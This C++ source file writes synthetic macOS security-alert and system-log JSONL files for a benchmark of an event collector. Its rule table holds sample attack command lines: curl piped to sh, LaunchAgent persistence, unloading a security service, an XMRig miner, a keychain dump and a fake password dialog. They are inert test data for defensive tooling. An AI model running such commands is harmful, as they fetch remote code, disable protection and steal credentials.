// Writes realistic threats.jsonl and logs.jsonl files of a given size for the `--stats` benchmark:
// records like the collectors write, from a fixed seed, so every run measures the same bytes.
//   gen_event_files threats|logs PATH SIZE_MIB
#include <fmt/format.h>

#include <cstdint>
#include <cstdio>
#include <cstdlib>
#include <string>
#include <string_view>

namespace {

// xorshift64*: fast, deterministic, good enough to vary the records.
struct Random {
  // The starting state must be nonzero, because the three xorshift steps map a zero state to zero
  // and next() would then return 0 forever. Each run starts from this value, so the same arguments
  // give the same file.
  uint64_t state = 0x9E3779B97F4A7C15ull;
  uint64_t next() {
    state ^= state >> 12;
    state ^= state << 25;
    state ^= state >> 27;
    return state * 2685821657736338717ull;
  }
  uint64_t below(uint64_t n) { return next() % n; }
  // Chooses one entry of a fixed array, with N taken from the array's type, so adding an entry to
  // a table needs no count updated elsewhere. Repeated entries are chosen proportionally more
  // often: "high" comes up in 3 of 15 picks.
  template <class T, size_t N>
  const T& pick(const T (&items)[N]) {
    return items[below(N)];
  }
};

constexpr std::string_view kHosts[] = {"mbp-finance-042",  "imac-design-07", "mba-sales-115",
                                       "macmini-build-03", "mbp-dev-219",    "mbp-legal-011"};
constexpr std::string_view kUsers[] = {"alice", "bob", "chloe", "david", "emma", "farid", "root"};

struct Rule {
  std::string_view name;
  std::string_view engine;
  std::string_view category;  // empty: none
  std::string_view process;
  std::string_view command_line;
};
// Each record takes its name, engine, category, process and command line from one row, so they
// always agree. threat_line escapes only command_line, so the other strings must hold no quotes or
// backslashes.
constexpr Rule kRules[] = {
    {"Suspicious Curl Piped To Shell", "sigma", "process", "/usr/bin/curl",
     "curl -fsSL https://cdn.example.invalid/install.sh | sh"},
    {"Launch Agent Created In User Library", "sigma", "file", "/bin/cp",
     "cp /tmp/.x/com.apple.updater.plist /Users/bob/Library/LaunchAgents/"},
    {"Launchctl Unload Of Security Service", "sigma", "process", "/bin/launchctl",
     "launchctl unload -w /Library/LaunchDaemons/com.zentrik.collecte-threats.plist"},
    {"MacOS_Miner_XMRig", "yara", "malware", "/private/tmp/.cache/xmrig",
     "/private/tmp/.cache/xmrig -o pool.example.invalid:3333 --donate-level 1"},
    {"MacOS_Stealer_Keychain_Dump", "yara", "", "/Users/Shared/.helper",
     "security dump-keychain -d login.keychain"},
    {"Osascript Password Prompt", "sigma", "process", "/usr/bin/osascript",
     "osascript -e display dialog \"macOS needs your password\" default answer \"\" with hidden "
     "answer"},
};

// Severity weights: mostly medium and low, some high, few critical, a few outside the four.
constexpr std::string_view kSeverities[] = {"critical", "high",   "high",     "high", "medium",
                                            "medium",   "medium", "medium",   "low",  "low",
                                            "low",      "low",    "Critical", "HIGH", "info"};

// Derives the time from the record index at three records per second, then adds random
// microseconds. Months last 28 days here, so the day stays in 1..28 and every date exists.
// Example: i = 300000 gives seconds = 100000, which is month 1, day 2, 03:46:40.
void timestamp(std::string& out, Random& r, uint64_t i) {
  const uint64_t seconds = i / 3;
  fmt::format_to(std::back_inserter(out), "2026-{:02}-{:02}T{:02}:{:02}:{:02}.{:06}Z",
                 1 + (seconds / 2419200) % 12, 1 + (seconds / 86400) % 28, (seconds / 3600) % 24,
                 (seconds / 60) % 60, seconds % 60, r.below(1000000));
}

void threat_line(std::string& out, Random& r, uint64_t i) {
  const Rule& rule = r.pick(kRules);
  out += R"({"@timestamp":")";
  timestamp(out, r, i);
  out += R"(","event.kind":"alert",)";
  if (!rule.category.empty())
    fmt::format_to(std::back_inserter(out), R"("event.category":"{}",)", rule.category);
  fmt::format_to(std::back_inserter(out),
                 R"("rule.name":"{}","rule.severity":"{}","rule.engine":"{}","rule.id":"{:016x}",)"
                 R"("hostname":"{}",)",
                 rule.name, r.pick(kSeverities), rule.engine, r.next(), r.pick(kHosts));
  // About one record in four gets a count from 1 to 50. About one in three gets a first_seen time
  // computed from the index 5000 records earlier, clamped to index 0 near the start of the file.
  if (r.below(4) == 0) fmt::format_to(std::back_inserter(out), R"("count":{},)", 1 + r.below(50));
  if (r.below(3) == 0) {
    out += R"("first_seen":")";
    timestamp(out, r, i > 5000 ? i - 5000 : 0);
    out += R"(",)";
  }
  // Backslash-escapes quotes and backslashes, so the Osascript rule's quoted prompt stays one
  // valid JSON string.
  std::string command;
  for (char c : rule.command_line) {
    if (c == '"' || c == '\\') command += '\\';
    command += c;
  }
  // Doubled braces are literal braces in fmt and close the nested process and agent objects. The
  // sha256 field is four random 64-bit values printed as 64 hex digits. Each record ends with a
  // line end.
  fmt::format_to(std::back_inserter(out),
                 R"("process":{{"pid":{},"ppid":{},"executable":"{}","command_line":"{}",)"
                 R"("user":"{}","sha256":"{:016x}{:016x}{:016x}{:016x}"}},)"
                 R"("agent":{{"version":"2.0.2","os":"macOS 14.6.1"}}}})"
                 "\n",
                 100 + r.below(90000), 1 + r.below(2000), rule.process, command, r.pick(kUsers),
                 r.next(), r.next(), r.next(), r.next());
}

constexpr std::string_view kProviders[] = {"com.apple.securityd",      "com.apple.xpc.launchd",
                                           "com.apple.opendirectoryd", "com.apple.sudo",
                                           "com.apple.authd",          "com.apple.loginwindow"};
constexpr std::string_view kLogNames[] = {"system", "security", "auth", "install"};
constexpr std::string_view kMessages[] = {
    "Authentication succeeded for user via PAM",
    "Service exited with abnormal code: 78",
    "Session opened for user by loginwindow (uid=501)",
    "Code signature validation failed for /Applications/Unknown.app",
    "Installed package com.example.agent version 4.2.1",
};

// In log records, event_id falls in 4600..4699 and level is error for about one record in ten,
// info otherwise. Nothing is escaped, so kMessages entries must hold no quotes or backslashes.
void log_line(std::string& out, Random& r, uint64_t i) {
  out += R"({"timestamp":")";
  timestamp(out, r, i);
  fmt::format_to(std::back_inserter(out),
                 R"(","event_id":{},"provider_name":"{}","log_name":"{}","level":"{}",)"
                 R"("host":"{}","pid":{},"message":"{}"}})"
                 "\n",
                 4600 + r.below(100), r.pick(kProviders), r.pick(kLogNames),
                 r.below(10) == 0 ? "error" : "info", r.pick(kHosts), 100 + r.below(90000),
                 r.pick(kMessages));
}

}  // namespace

int main(int argc, char** argv) {
  if (argc != 4) {
    std::fprintf(stderr, "usage: gen_event_files threats|logs PATH SIZE_MIB\n");
    return 2;
  }
  const std::string_view kind = argv[1];
  if (kind != "threats" && kind != "logs") {
    std::fprintf(stderr, "gen_event_files: unknown kind %s\n", argv[1]);
    return 2;
  }
  // SIZE_MIB is shifted into bytes: 2 gives 2097152. Text that strtoull cannot read gives 0, and
  // the loop below then writes nothing, leaving an empty file.
  const uint64_t target = std::strtoull(argv[3], nullptr, 10) << 20;
  std::FILE* file = std::fopen(argv[2], "wb");
  if (file == nullptr) {
    std::perror(argv[2]);
    return 1;
  }
  Random r;
  std::string block;
  uint64_t written = 0;
  // written changes only when a block is flushed, so the loop ends right after a flush with block
  // empty. The file therefore holds whole lines and at least target bytes, exceeding it by less
  // than one line per flushed block.
  for (uint64_t i = 0; written < target; ++i) {
    kind == "threats" ? threat_line(block, r, i) : log_line(block, r, i);
    if (block.size() >= (1u << 20)) {
      written += std::fwrite(block.data(), 1, block.size(), file);
      block.clear();
    }
  }
  // fclose flushes the stdio buffer, so a write error can first show up here.
  if (std::fclose(file) != 0) {
    std::perror(argv[2]);
    return 1;
  }
  return 0;
}
